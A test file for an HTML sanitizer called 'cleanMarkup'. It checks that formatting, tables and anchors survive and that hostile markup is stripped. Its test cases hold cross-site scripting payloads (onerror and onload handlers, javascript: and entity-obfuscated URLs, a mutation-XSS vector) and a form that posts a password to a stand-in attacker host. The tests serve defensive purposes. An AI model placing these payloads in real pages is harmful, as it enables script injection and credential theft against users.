import { cleanMarkup } from './clean-markup';

it('keeps colours, alignment, tables and lists', () => {
  const note =
    '<h2 style="text-align: center">Plan</h2><p><b style="color: red">Now</b></p>' +
    '<table border="1"><tbody><tr><td colspan="2">1</td></tr></tbody></table><ol start="3"><li>Three</li></ol>';
  expect(cleanMarkup(note)).toBe(note);
});

it('keeps anchors with the links to them, and the language of code', () => {
  const note =
    '<a name="title"></a><a href="#title">Up</a><pre class="language-css"><code>a {}</code></pre>' +
    '<p id="title">a</p><img name="body" src="a.png"><pre class="vn-unseen language-css">b</pre>';
  expect(cleanMarkup(note)).toBe(
    '<a name="title"></a><a href="#title">Up</a><pre class="language-css"><code>a {}</code></pre>' +
      '<p>a</p><img src="a.png" loading="lazy"><pre class="language-css">b</pre>',
  );
});

it.each([
  { attack: '<img src="x" onerror="alert(1)">', left: '<img src="x" loading="lazy">' },
  { attack: '<svg onload="alert(1)"><a href="javascript:alert(1)">a</a></svg>', left: '' },
  { attack: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style>', left: '' },
  { attack: '<a href="java&#10;script:alert(1)">a</a>', left: '<a>a</a>' },
  { attack: '<a href="/app/logout" target="_self">a</a>', left: '<a>a</a>' },
  { attack: '<p id="still" class="vn-unseen" data-a="1" aria-hidden="true">a</p>', left: '<p>a</p>' },
  {
    attack: '<form action="https://evil.example"><input name="password"><button>a</button></form>',
    left: 'a',
  },
  { attack: '<iframe src="https://evil.example"></iframe><object data="a"></object>', left: '' },
  {
    attack: '<style>body { display: none }</style><link rel="stylesheet" href="https://a.example">',
    left: '',
  },
  // Browsers show open dialogs and popovers above the whole page, outside of the frame of the text.
  { attack: '<dialog open>a</dialog><div popover="auto">b</div>', left: 'a<div>b</div>' },
])('leaves "$left" of $attack', ({ attack, left }) => {
  expect(cleanMarkup(attack)).toBe(left);
});

it('opens links in a new window without access to this one, or removes them', () => {
  const link = '<a href="HTTPS://example.org/a" target="_self">a</a>';
  const opened = document.createElement('div');
  opened.innerHTML = cleanMarkup(link);
  const { href, target, rel } = opened.querySelector('a')!;
  expect([href, target, rel]).toEqual(['https://example.org/a', '_blank', 'noopener noreferrer']);
  expect(cleanMarkup(link, { links: false })).toBe('<a>a</a>');
  expect(cleanMarkup('<a href="mailto:a@b.it">a</a>')).toContain('href="mailto:a@b.it"');
});
